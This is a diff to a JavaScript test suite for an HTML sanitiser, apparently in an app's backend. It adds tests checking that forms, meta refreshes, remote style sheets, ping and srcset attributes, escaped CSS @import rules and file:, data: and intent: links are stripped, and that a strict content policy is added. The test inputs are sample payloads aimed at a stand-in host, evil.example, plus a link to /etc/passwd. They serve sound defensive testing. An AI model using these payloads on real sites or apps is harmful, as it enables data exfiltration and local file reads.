@@ -68,14 +68,71 @@ describe('the backend HTML', () => {
     const text = safeHtmlDocument(html);
     expect(text).not.toMatch(/<script|onerror|onclick|javascript:|<iframe/i);
   });
+
+  it.each<[string, string, string]>([
+    ['a form and its controls', '<form action="https://evil.example/collect" method="post"><input name="q"><select><option>a</option></select><textarea></textarea><button>Send</button></form>', 'form, input, select, option, textarea, button'],
+    ['a control outside a form', '<input form="f" formaction="https://evil.example/"><button formaction="https://evil.example/">x</button>', 'input, button, [formaction]'],
+    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">', 'meta[http-equiv="refresh"]'],
+    ['a remote style sheet', '<link rel="stylesheet" href="https://evil.example/s.css">', 'link'],
+    ['a base address', '<base href="https://evil.example/">', 'base'],
+    ['a ping on a link', '<a href="https://zenthova.com/" ping="https://evil.example/track">a</a>', '[ping]'],
+    ['a set of image sources', '<img src="https://zenthova.com/a.png" srcset="https://evil.example/a.png 2x">', '[srcset]'],
+  ])('drops %s', (_name, html, selector) => {
+    expect(parsed(html).querySelectorAll(selector)).toHaveLength(0);
+  });
+
+  it.each<[string, string]>([
+    ['a plain import', '<style>@import url("https://evil.example/a.css"); p{color:red}</style>'],
+    ['an import in capitals', '<style>@IMPORT "https://evil.example/a.css"; p{color:red}</style>'],
+    ['an import written with a CSS escape', '<style>@\\69mport "https://evil.example/a.css"; p{color:red}</style>'],
+    ['an import in a style attribute', '<p style="@import url(https://evil.example/a.css); color:red">x</p>'],
+  ])('drops %s of another style sheet, and keeps the rest of the style', (_name, html) => {
+    const text = safeHtmlDocument(html);
+    expect(text).not.toMatch(/evil\.example/);
+    expect(text).toContain('color:red');
+  });
+
+  it.each<[string, string, string]>([
+    ['a relative link', '<a href="/index.html">a</a>', 'a'],
+    ['a link to a path of the app', '<a href="settings">a</a>', 'a'],
+    ['a protocol-relative link', '<a href="//evil.example/">a</a>', 'a'],
+    ['a relative image', '<img src="logo.png">', 'img'],
+    ['a file address', '<a href="file:///etc/passwd">a</a>', 'a'],
+    ['a data page', '<a href="data:text/html,<script>1</script>">a</a>', 'a'],
+    ['an app link', '<a href="intent://scan#Intent;end">a</a>', 'a'],
+  ])('removes %s, which would resolve against the app or run elsewhere', (_name, html, selector) => {
+    const element = parsed(html).querySelector(selector);
+    expect(element?.getAttribute('href') ?? element?.getAttribute('src') ?? null).toBeNull();
+  });
+
+  it.each<[string, string, string, string]>([
+    ['a web link', '<a href="https://zenthova.com/help">a</a>', 'a', 'https://zenthova.com/help'],
+    ['a mail link', '<a href="mailto:help@zenthova.com">a</a>', 'a', 'mailto:help@zenthova.com'],
+    ['a telephone link', '<a href="tel:+9647500000000">a</a>', 'a', 'tel:+9647500000000'],
+    ['a jump inside the page', '<a href="#part2">a</a>', 'a', '#part2'],
+    ['a web image', '<img src="https://zenthova.com/a.png">', 'img', 'https://zenthova.com/a.png'],
+    ['an image written into the page', '<img src="data:image/png;base64,iVBORw0KGgo=">', 'img', 'data:image/png;base64,iVBORw0KGgo='],
+  ])('keeps %s', (_name, html, selector, address) => {
+    const element = parsed(html).querySelector(selector);
+    expect(element?.getAttribute('href') ?? element?.getAttribute('src')).toBe(address);
+  });
+
+  it('forbids, for web views that do not sandbox it, scripts, forms, plug-ins and other style sheets', () => {
+    const policy = parsed('<p>x</p>').querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content') ?? '';
+    expect(policy).toContain("default-src 'none'");
+    expect(policy).toContain("form-action 'none'");
+    expect(policy).toContain("base-uri 'none'");
+    expect(policy).not.toMatch(/script-src/);
+  });
 });
 
 describe('the look of the backend HTML', () => {
-  it('puts a readable default before the page styles, which still win', () => {
+  it('puts a readable default before the page styles, which still win, and room under the page after them', () => {
     const doc = parsed('<style>body{color:red}</style><p>x</p>');
     const styles = [...doc.querySelectorAll('style')].map((s) => s.textContent ?? '');
     expect(styles[0]).toContain('font-family');
-    expect(styles[styles.length - 1]).toBe('body{color:red}');
+    expect(styles.indexOf('body{color:red}')).toBeGreaterThan(0);
+    expect(styles[styles.length - 1]).toBe('body { margin-bottom: 120px !important; }');
   });
 
   it.each<[string, string, string]>([
